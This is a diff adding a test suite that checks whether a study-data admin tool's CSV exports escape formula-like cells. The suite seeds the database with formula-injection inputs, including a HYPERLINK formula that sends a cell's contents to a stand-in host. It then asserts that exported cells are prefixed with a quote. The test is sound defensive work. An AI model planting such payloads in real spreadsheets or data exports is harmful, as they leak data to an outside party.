@@ -13,6 +13,7 @@ import { ADMIN_CLI, runAdmin } from './support/adminCli.ts';
 import { fillQuestionnaires } from './support/questionnaireRows.ts';
 import { fillStudy, type StudyShape } from './support/studyRows.ts';
 import { inMemoryExports, inMemoryListing } from './support/inMemoryExports.ts';
+import { readCsv } from './support/readCsv.ts';
 
 const EXPORTS = Object.keys(inMemoryExports) as Array<keyof typeof inMemoryExports>;
 /** The exports written after the in-memory ones: no older form to compare with. */
@@ -150,5 +151,30 @@ describe('the exports of a large study under a small heap', () => {
     const status = await new Promise((done) => child.once('exit', done));
     expect(stderr).toBe('');
     expect(status).toBe(0);
+  });
+});
+
+describe('formula-like cells', () => {
+  const FORMULAS = ['=1+1', '+1', '-1+1', '@SUM(A1)', '\t=1', '\r=1'];
+  let dataDir: string;
+  beforeAll(() => {
+    dataDir = mkdtempSync(path.join(tmpdir(), 'orvik-formulas-'));
+    const { db } = openDatabase(dataDir);
+    fillStudy(db, { participants: FORMULAS.length, days: 2 });
+    fillQuestionnaires(db);
+    const email = db.prepare('UPDATE participants SET email = ? WHERE id = ?');
+    FORMULAS.forEach((formula, index) => email.run(`${formula}@example.test`, index + 1));
+    db.exec(`UPDATE exit_test_answers SET answer = '=HYPERLINK("http://x.test/?"&B2)'`);
+    db.close();
+  });
+  afterAll(() => rmSync(dataDir, { recursive: true, force: true }));
+
+  const allExports = commands.map(({ name }) => name).filter((name) => name.startsWith('export-'));
+  it.each(allExports)('%s writes none that a spreadsheet would run', (name) => {
+    const result = runAdmin(dataDir, [name]);
+    expect(result.stderr).toBe('');
+    const cells = readCsv(result.stdout).flat();
+    expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
+    expect(cells.filter((cell) => /^'[=+\-@\t\r]/.test(cell)).length).toBeGreaterThan(0);
   });
 });
